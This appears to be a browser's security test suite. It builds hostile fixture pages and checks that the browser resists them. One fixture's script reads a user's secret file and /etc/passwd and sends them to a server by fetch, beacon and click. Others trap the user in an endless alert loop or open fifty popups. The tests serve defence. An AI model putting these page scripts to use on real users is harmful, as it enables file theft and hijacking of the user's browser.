# SPDX-License-Identifier: GPL-3.0-or-later
"""Journeys with pages that would harm the user or the machine: a local file
that reads other files and sends them off, a page asking in an endless loop,
a page opening windows by the dozen. What they achieve is read from outside:
the page server's log, the settings file, the process list and the window list."""

import os
import struct
import unittest
import urllib.parse
import zlib

from harness import browse, wait_until
from journey import Journey
from test_browsing import open_in_a_new_window, page_on_screen


def write_png(path, width, height, rgb):
    """A picture file of one colour, as any program would write it."""
    def chunk(kind, data):
        return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))

    rows = b"".join(b"\x00" + bytes(rgb) * width for _ in range(height))
    with open(path, "wb") as out:
        out.write(b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0))
                  + chunk(b"IDAT", zlib.compress(rows)) + chunk(b"IEND", b""))


class LocalFiles(Journey):
    def test_a_local_page_reads_no_other_file_and_sends_nothing(self):
        # The page reads a secret of the user's and the system's password
        # list, and puts what it got into a link over the whole page; the
        # user's one click sends it to the server. It shows its picture.
        s = self.session()
        secret = os.path.join(s.home, "secret-notes.txt")
        with open(secret, "w") as out:
            out.write("my secret notes")
        write_png(os.path.join(s.home, "picture.png"), 3, 2, (255, 0, 0))
        ready = "#ffd0f0"
        page = os.path.join(s.home, "reader.html")
        with open(page, "w") as out:
            out.write(f"""<!DOCTYPE html><html><head><meta charset="utf-8"><title>Reader</title>
<style>html,body{{margin:0;height:100%}} a{{position:fixed;inset:0}}</style></head>
<body><img id="pic" src="picture.png"><a id="send" href="#"></a><script>
const read = u => fetch(u).then(r => r.text()).then(t => 'read ' + t, () => 'refused');
const shown = new Promise(done => {{ if (pic.complete) done(); else pic.onload = pic.onerror = done; }});
Promise.all([read('file://{secret}'), read('file:///etc/passwd'), shown]).then(([notes, passwd]) => {{
  const query = new URLSearchParams({{notes, passwd, picture: String(pic.naturalWidth)}});
  send.href = '{s.server.url("/leak")}?' + query;
  // Straight to the server too, without the click.
  fetch('{s.server.url("/direct")}?' + query).catch(() => {{}});
  new Image().src = '{s.server.url("/beacon")}?' + query;
  document.body.style.background = '{ready}';
}});
</script></body></html>""")
        open_in_a_new_window(s, page)
        box = page_on_screen(s, ready, "local-reader", "the local page, done reading")
        s.display.click(box[0] + box[2] // 2, box[1] + box[3] // 2)
        sent = s.server.wait_request("/leak")
        query = urllib.parse.parse_qs(sent[0][2])
        self.assertEqual(query["notes"], ["refused"])
        self.assertEqual(query["passwd"], ["refused"])
        self.assertEqual(query["picture"], ["3"], "the page's own picture is shown")
        for entry in s.server.requests():
            self.assertNotIn("secret", entry[2])
            self.assertNotIn("root:", urllib.parse.unquote(entry[2]))


LOOP = ("<style>html,body{margin:0;height:100%;background:#d0ffd0}</style><script>"
        "addEventListener('load', () => { for (let n = 1; ; ++n) {"
        " navigator.sendBeacon('/round', String(n)); alert('Round ' + n + ': you cannot leave'); } });</script>")


def rounds(s):
    return [entry[2] for entry in s.server.requests("/round")]


class AskingInALoop(Journey):
    def open_the_loop(self, s):
        s.server.page("/loop.html", "Endless", LOOP)
        open_in_a_new_window(s, s.server.url("/loop.html"))
        wait_until(lambda: rounds(s), what="the page's first question")

    def test_ctrl_q_ends_the_program_while_a_page_asks(self):
        s = self.session()
        self.open_the_loop(s)
        # The question takes the keys meant for it: Enter answers it.
        s.display.key("Return")
        wait_until(lambda: len(rounds(s)) >= 2, what="the second question, after Enter answered the first")
        s.display.activate(s.frame())
        s.display.key("ctrl+q")
        s.wait_exit()

    def test_alt_f4_on_the_frame_ends_the_program_while_a_page_asks(self):
        s = self.session()
        self.open_the_loop(s)
        s.display.close_window(s.frame())
        s.wait_exit()


FLOOD = ("<style>html,body{margin:0;height:100%;background:#d0d0ff}</style><script>"
         "for (let n = 0; n < 50; ++n) window.open('/popup?' + n);"
         "new Image().src = '/flood-done';</script>")


class UnaskedWindows(Journey):
    def popups(self, s):
        return len(s.server.requests("/popup"))

    def test_a_flood_of_windows_opens_none_until_the_site_is_allowed(self):
        s = self.session()
        s.server.page("/flood.html", "Flood", FLOOD)
        s.server.page("/popup", "Popup")
        frame = s.start_to_frame()
        windows_before = sorted(s.display.windows(pid=s.program.pid))
        s.display.key("ctrl+n")
        s.server.wait_shown("/home.html")
        browse(s, s.server.url("/flood.html"))
        s.server.wait_request("/flood-done")
        # The note's button, at the right end of the status bar, before the
        # note's close box.
        x, y, w, h = s.display.geometry(frame)
        s.shot("popups-blocked")
        s.display.click(x + w - 90, y + h - 12)
        wait_until(lambda: s.settings().get("Popups", {}).get("Allowed Sites") == "127.0.0.1",
                   what="the site allowed in the settings file")
        self.assertEqual(self.popups(s), 0, "a window was opened before the site was allowed")
        self.assertEqual(sorted(s.display.windows(pid=s.program.pid)), windows_before)
        # Allowed, the same page opens its windows, inside the frame.
        s.display.key("F5")
        wait_until(lambda: self.popups(s) >= 50, 60, what="the 50 windows of the allowed site")
        self.assertEqual(sorted(s.display.windows(pid=s.program.pid)), windows_before)
        s.shot("popups-allowed")

    def test_a_click_opens_one_window(self):
        s = self.session()
        colour = "#ffe0b0"
        s.server.page("/click.html", "Click", (
            f"<style>html,body{{margin:0;height:100%;background:{colour}}}</style>"
            "<script>addEventListener('click', () => { for (let n = 0; n < 5; ++n) window.open('/popup?' + n);"
            " new Image().src = '/clicked'; });</script>"))
        s.server.page("/popup", "Popup")
        open_in_a_new_window(s, s.server.url("/click.html"))
        box = page_on_screen(s, colour, "click-page", "the page to click")
        s.display.click(box[0] + box[2] // 2, box[1] + box[3] // 2)
        s.server.wait_request("/clicked")
        wait_until(lambda: self.popups(s) >= 1, what="the window the click opened")
        # Any other window would be asked for its page by the time another
        # window of the user's has shown its own.
        s.display.key("ctrl+n")
        s.server.wait_shown("/home.html", count=2)
        self.assertEqual(self.popups(s), 1)


if __name__ == "__main__":
    unittest.main()
